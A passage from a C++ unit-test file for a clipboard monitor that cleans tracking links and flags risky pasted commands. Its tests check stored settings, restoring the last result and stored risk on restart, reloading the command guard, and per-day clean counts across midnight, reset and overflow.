        EXPECT_FALSE(defaults->contains(ClipboardMonitor::commandGuardEnabledKey))
            << "reading does not write back";
    }
    // The stored value "critical" is not taken, so the default warning threshold holds.
    defaults->setString(ClipboardMonitor::commandGuardThresholdKey, "critical");
    EXPECT_EQ(makeMonitor()->commandGuardThreshold(), CommandRiskSeverity::warning);

    auto monitor = makeMonitor();
    // Each setter stores its value, and a new monitor reads all of them back.
    monitor->setIsCommandGuardEnabled(false);
    monitor->setCommandGuardThreshold(CommandRiskSeverity::danger);
    monitor->setShouldNeutralizeRiskyCommands(true);
    monitor->setAutomaticShareLinkResolutionEnabled(true);
    EXPECT_EQ(defaults->stringForKey(ClipboardMonitor::commandGuardThresholdKey), "danger");
    auto again = makeMonitor();
    EXPECT_FALSE(again->isCommandGuardEnabled());
    EXPECT_EQ(again->commandGuardThreshold(), CommandRiskSeverity::danger);
    EXPECT_TRUE(again->shouldNeutralizeRiskyCommands());
    EXPECT_TRUE(again->automaticShareLinkResolutionEnabled());
}

TEST_F(ClipboardMonitorTest, StoredRiskSurvivesAStartOnlyWhileTheClipboardHoldsIt) {
    copyAndPoll(std::string(kRiskyCommand));
    ASSERT_TRUE(defaults->contains(ClipboardMonitor::lastCommandRiskKey));

    // A stored risk is read back at start-up only while the clipboard still holds the command.
    // Otherwise it is dropped and its key is removed.
    EXPECT_TRUE(makeMonitor()->lastCommandRisk());
    pasteboard->copy("harmless");
    EXPECT_FALSE(makeMonitor()->lastCommandRisk());
    EXPECT_FALSE(defaults->contains(ClipboardMonitor::lastCommandRiskKey));
}

TEST_F(ClipboardMonitorTest, StoredLastResultIsReadBackAndUnreadableDataIgnored) {
    copyAndPoll(std::string(kTracked));
    EXPECT_EQ(makeMonitor()->lastCleanedResult(), monitor().lastCleanedResult());
    EXPECT_EQ(makeMonitor()->cleanedCountToday(), 1);

    // Data that does not decode gives no last result, but the stored key is left in place.
    defaults->setData(ClipboardMonitor::lastCleanedResultKey, DefaultsData{'{', 'x'});
    EXPECT_FALSE(makeMonitor()->lastCleanedResult());
    EXPECT_TRUE(defaults->contains(ClipboardMonitor::lastCleanedResultKey));
}

// Only a functional transformation made without the network is appended to the last result. It is
// stored with the result but does not count as a clean.
TEST_F(ClipboardMonitorTest, OnlyLocalFunctionalTransformationsAreAddedToTheLastResult) {
    const CleanOperation conversion{CleanOperationKind::functionalTransformation,
                                    "https://maps.example/a",
                                    "https://maps.example/b",
                                    {},
                                    false};
    monitor().recordFunctionalTransformation(conversion);
    EXPECT_FALSE(monitor().lastCleanedResult()) << "no result to add to";

    copyAndPoll(std::string(kTracked));
    const CleanResult before = *monitor().lastCleanedResult();
    CleanOperation withNetwork = conversion;
    withNetwork.networkUsed = true;
    CleanOperation otherKind = conversion;
    otherKind.kind = CleanOperationKind::offlinePathRewrite;
    for (const CleanOperation& ignored : {withNetwork, otherKind}) {
        monitor().recordFunctionalTransformation(ignored);
        EXPECT_EQ(monitor().lastCleanedResult(), before);
    }

    monitor().recordFunctionalTransformation(conversion);
    ASSERT_EQ(monitor().lastCleanedResult()->operations.size(), before.operations.size() + 1);
    EXPECT_EQ(monitor().lastCleanedResult()->operations.back(), conversion);
    EXPECT_EQ(makeMonitor()->lastCleanedResult(), monitor().lastCleanedResult());
    EXPECT_EQ(monitor().cleanedCountToday(), 1);
}

TEST_F(ClipboardMonitorTest, ReloadPutsANewGuardInPlace) {
    // Reloading swaps in a new guard object, which reads its rules again.
    const auto first = monitor().commandGuard();
    monitor().reloadCommandGuard();
    EXPECT_NE(monitor().commandGuard(), first);
    EXPECT_EQ(monitor().commandGuard()->rulesVersion(), "test-1");
}

// --- Today's count follows the calendar -------------------------------------------

TEST_F(ClipboardMonitorTest, TodaysCountMovesToTheNewDayAtMidnight) {
    // The clock is set one minute before midnight, so the next two-minute step crosses into the
    // following day.
    clock->set(std::chrono::sys_days(std::chrono::year(2026) / 3 / 7) + std::chrono::hours(23) +
               std::chrono::minutes(59));
    copyAndPoll(std::string(kTracked));
    copyAndPoll(std::string(kTracked));
    ASSERT_EQ(monitor().cleanedCountToday(), 2);

    // After midnight a tick shows the new day's count (none yet)...
    clock->advance(std::chrono::minutes(2));
    // A tick after midnight switches the count shown to the new day's count, even with nothing to
    // clean.
    monitor().poll();
    EXPECT_EQ(monitor().cleanedCountToday(), 0);
    // ...and the first clean of the day counts 1 under the new day's key.
    copyAndPoll(std::string(kTracked));
    EXPECT_EQ(monitor().cleanedCountToday(), 1);
    EXPECT_EQ(defaults->integerForKey("cleanedCount_2026-03-08"), 1);
    EXPECT_EQ(defaults->integerForKey("cleanedCount_2026-03-07"), 2);
}

// Without a tick, the first clean of the new day starts from that day's stored 5 and gives 6,
// leaving the previous day's 1 alone.
TEST_F(ClipboardMonitorTest, FirstCleanOfANewDayWithoutATickStartsFromThatDaysStoredCount) {
    copyAndPoll(std::string(kTracked));
    defaults->setInteger("cleanedCount_2026-03-08", 5);  // counted by an earlier run that day
    clock->advance(std::chrono::hours(24));
    pasteboard->copy(std::string(kTracked));
    monitor().cleanNow();
    EXPECT_EQ(monitor().cleanedCountToday(), 6);
    EXPECT_EQ(defaults->integerForKey("cleanedCount_2026-03-08"), 6);
    EXPECT_EQ(defaults->integerForKey("cleanedCount_2026-03-07"), 1);
}

TEST_F(ClipboardMonitorTest, ResetForgetsEveryDaysCountAndCountingStartsAgain) {
    copyAndPoll(std::string(kTracked));
    clock->advance(std::chrono::hours(24));
    copyAndPoll(std::string(kTracked));
    copyAndPoll(std::string(kTracked));
    monitor().setIsCommandGuardEnabled(false);
    ASSERT_EQ(monitor().cleanedCountToday(), 2);

    // Resetting removes every per-day key, including the previous day's, while other settings stay
    // stored.
    monitor().resetDailyCleanCounts();
    EXPECT_EQ(monitor().cleanedCountToday(), 0);
    for (const auto& [key, value] : defaults->dictionaryRepresentation()) {
        EXPECT_FALSE(key.starts_with(ClipboardMonitor::dailyCountKeyPrefix)) << key;
    }
    // Other settings of the monitor stay; a restart reads no count either.
    EXPECT_FALSE(makeMonitor()->isCommandGuardEnabled());
    EXPECT_EQ(makeMonitor()->cleanedCountToday(), 0);

    copyAndPoll(std::string(kTracked));
    EXPECT_EQ(monitor().cleanedCountToday(), 1);
    EXPECT_EQ(storedCountToday(), 1);
}

// A count already at the largest 64-bit value stays there after one more clean.
TEST_F(ClipboardMonitorTest, CountAtTheLargestValueStaysThere) {
    defaults->setInteger("cleanedCount_2026-03-07", std::numeric_limits<std::int64_t>::max());
    auto counting = makeMonitor();
    pasteboard->copy(std::string(kTracked));
    counting->poll();
    EXPECT_EQ(counting->cleanedCountToday(), std::numeric_limits<std::int64_t>::max());
}

}  // namespace
}  // namespace scourlet
